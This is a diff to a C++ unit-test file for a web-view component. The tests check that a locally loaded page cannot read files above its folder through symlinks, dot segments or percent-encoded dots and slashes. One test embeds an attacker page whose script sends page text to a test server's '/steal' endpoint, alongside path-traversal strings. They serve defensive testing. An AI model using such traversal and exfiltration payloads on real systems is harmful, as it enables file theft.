@@ -3,7 +3,8 @@
 // a picture, in the channel's kind of view and in the ads' kind, whose
 // delegate lets every navigation that is not a link click through. None of
 // the file's bytes reach the page or the server, the page stays, and the log
-// says what was refused.
+// says what was refused. A page the program loaded from a folder reads only
+// below it, each file checked as it is opened: its dots, then its links.
 
 #include <gtest/gtest.h>
 
@@ -13,11 +14,15 @@
 #include <vector>
 
 #include "Platform/WebPage/FetchOrigin.h"
+#include "Platform/WebPage/LocalFilePath.h"
+#include "Platform/WebPage/PageFetcher.h"
 #include "Platform/WebPage/PageLog.h"
 #include "Platform/WebPage/PageTasks.h"
 #include "Platform/WebPage/PageView.h"
 #include "Platform/WebPage/Script/InstallPageScripts.h"
 #include "Platform/WebPage/Script/WebViewScripts.h"
+#include "Platform/WebPage/URLErrors.h"
+#include "Platform/WebPage/URLText.h"
 #include "Platform/WebView/WebView.h"
 #include "TestSupport/LoopbackServer/LoopbackServer.h"
 #include "TestSupport/TempDirectory.h"
@@ -226,6 +231,40 @@ TEST_F(PageOriginTest, APageTheProgramLoadsFromAFolderReadsOnlyBelowIt)
     EXPECT_EQ(view.GetDocumentTitle(), "Next") << "a page of its own folder";
 }
 
+// The attacker's page of a folder with a link "in" to a folder two below: "in/../.." walked after
+// the link stays in the folder, but taken out of the address first it is the folder above, where
+// the secrets lie. Its style sheets, its script's navigation and its frame read none of them.
+TEST_F(PageOriginTest, ALocalPageThatClimbsThroughALinkReadsNothingAboveItsFolder)
+{
+    const std::string folder = m_Files.File("page");
+    std::filesystem::create_directories(folder + "/sub/deeper");
+    std::filesystem::create_directory_symlink("sub/deeper", folder + "/in");
+    ASSERT_TRUE(testsupport::WriteFileText(
+        folder + "/index.html",
+        "<html><head><link rel=stylesheet href='in/../../secret.css'><style>@import url('in/%2e%2e/%2e%2e/secret.css');"
+        "</style></head><body><p>attacker</p><img src='in/../../secret.png'><script>"
+        "setInterval(function () { var i = document.createElement('img');"
+        " i.src = '" + m_Server.url("/steal") + "?d=' + encodeURIComponent(document.documentElement.textContent);"
+        " document.body.appendChild(i); }, 500);"
+        "var f = document.createElement('iframe'); f.src = 'in/%2E%2E/%2E%2E/secret.html'; document.body.appendChild(f);"
+        "location.href = 'in/../../secret.html';</script></body></html>"));
+    webpage::PageView view(uikit::Rect{0, 0, 200, 150});
+    view.SetDelegate(&m_Delegate);
+    const auto draw = [&view]() {
+        view.GetPageSurface().GetRenderer().SetViewport(200, 150);
+        view.GetPageSurface().GetRenderer().Draw(0, 0, 1.0, uikit::Color::White());
+    };
+    view.LoadRequest("file://" + folder + "/index.html");
+    Frames(3, draw);
+
+    EXPECT_EQ(view.GetDocumentURL(), "file://" + folder + "/index.html") << "the page stays";
+    for (const std::string& asked : m_Delegate.asked)
+        EXPECT_EQ(asked.find("secret"), std::string::npos) << asked << ": a refused navigation is never offered";
+    EXPECT_GE(OriginLinesWith("a local page reads only files below its own folder"), 5u)
+        << "the sheet, the import, the picture, the frame and the navigation";
+    ExpectNothingSent();
+}
+
 TEST(FetchOriginTest, WhoMayReachWhat)
 {
     const auto program = webpage::FetchOrigin::Program();
@@ -251,4 +290,83 @@ TEST(FetchOriginTest, WhoMayReachWhat)
     };
     for (const Case& c : cases)
         EXPECT_EQ(webpage::MayFetch(c.url, c.origin), c.allowed) << c.url << " from " << c.origin.documentURL;
+}
+
+TEST(FetchOriginTest, DotSegmentsGoAsRFC3986TakesThemOut)
+{
+    const std::pair<const char*, const char*> cases[] = {
+        {"/a/b/c/./../../g", "/a/g"}, {"mid/content=5/../6", "mid/6"}, {"/a/b/..", "/a/"},
+        {"/a/./b/.", "/a/b/"},        {"/../../x", "/x"},              {"/a/...", "/a/..."},
+        {"/a/..b/.c", "/a/..b/.c"},   {"", ""},
+    };
+    for (const auto& [path, removed] : cases)
+        EXPECT_EQ(webpage::RemoveDotSegments(path), removed) << path;
+}
+
+// A page the program loaded from a folder, with links in it: "in" to a folder below, "up" to the
+// folder's parent and "out" to a folder elsewhere. Each file holds its own name, so that what is
+// read tells which file was opened; it must be the one the check allowed.
+class LocalPageFolderTest : public ::testing::Test
+{
+protected:
+    void SetUp() override
+    {
+        m_Page = m_Files.File("site/page");
+        std::filesystem::create_directories(m_Page + "/sub/deeper");
+        std::filesystem::create_directories(m_Files.File("elsewhere"));
+        for (const std::string name : {"site/secret.txt", "site/page/own.txt", "site/page/sub/own.txt",
+                                       "site/page/sub/deeper/inner.txt", "elsewhere/secret.txt", "site/page/a b%.txt"})
+            ASSERT_TRUE(testsupport::WriteFileText(m_Files.File(name), name));
+        std::filesystem::create_directory_symlink("sub/deeper", m_Page + "/in");
+        std::filesystem::create_directory_symlink("..", m_Page + "/up");
+        std::filesystem::create_directory_symlink(m_Files.File("elsewhere"), m_Page + "/out");
+        m_Document = "file://" + m_Page + "/index.html";
+    }
+
+    testsupport::TempDirectory m_Files;
+    std::string m_Page;
+    std::string m_Document;
+};
+
+TEST_F(LocalPageFolderTest, WhatALocalPageReadsIsTheFileItsCheckAllowed)
+{
+    struct Case
+    {
+        const char* address;
+        // The file read, from the temporary folder; empty when refused.
+        const char* read;
+    };
+    const Case cases[] = {
+        {"in/../../secret.txt", ""},                    // dots after a link: the link's target is not their base
+        {"in/%2e%2e/%2e%2e/secret.txt", ""},            // escaped dots are dots
+        {"in/%2E%2E/own.txt", "site/page/own.txt"},     // not site/page/sub/own.txt, where the link's ".." goes
+        {"sub/../in/inner.txt", "site/page/sub/deeper/inner.txt"},  // dots before a link
+        {"in/./inner.txt", "site/page/sub/deeper/inner.txt"},
+        {"up/secret.txt", ""},                          // a link to the folder's parent
+        {"up/page/own.txt", "site/page/own.txt"},       // back into the folder through it
+        {"out/secret.txt", ""},                         // a link out of the folder
+        {"%2e%2e/secret.txt", ""},
+        {"sub/%2e%2e%2f%2e%2e/secret.txt", ""},         // an escaped slash is a slash
+        {"a%20b%25.txt", "site/page/a b%.txt"},
+    };
+    const webpage::FetchOrigin page = webpage::FetchOrigin::Page(m_Document);
+    for (const Case& c : cases)
+    {
+        const std::string url = webpage::ResolveURL(m_Document, c.address);
+        const webpage::FetchResult fetched = webpage::FetchPage(url, page);
+        if (*c.read == '\0')
+        {
+            EXPECT_FALSE(fetched.ok) << c.address << " read " << fetched.body;
+            EXPECT_EQ(fetched.errorCode, webpage::kErrorNoPermissionsToReadFile) << c.address;
+            EXPECT_FALSE(webpage::MayFetch(url, page)) << c.address;
+            continue;
+        }
+        ASSERT_TRUE(fetched.ok) << c.address << ": " << fetched.errorText;
+        EXPECT_EQ(fetched.body, c.read) << c.address;
+    }
+    // The program's own load of the same kind of address reads the file it names, dots and all.
+    const webpage::FetchResult own =
+        webpage::FetchPage("file://" + m_Page + "/in/%2e%2e/own.txt", webpage::FetchOrigin::Program());
+    ASSERT_TRUE(own.ok) << own.errorText;
+    EXPECT_EQ(own.body, "site/page/own.txt");
 }
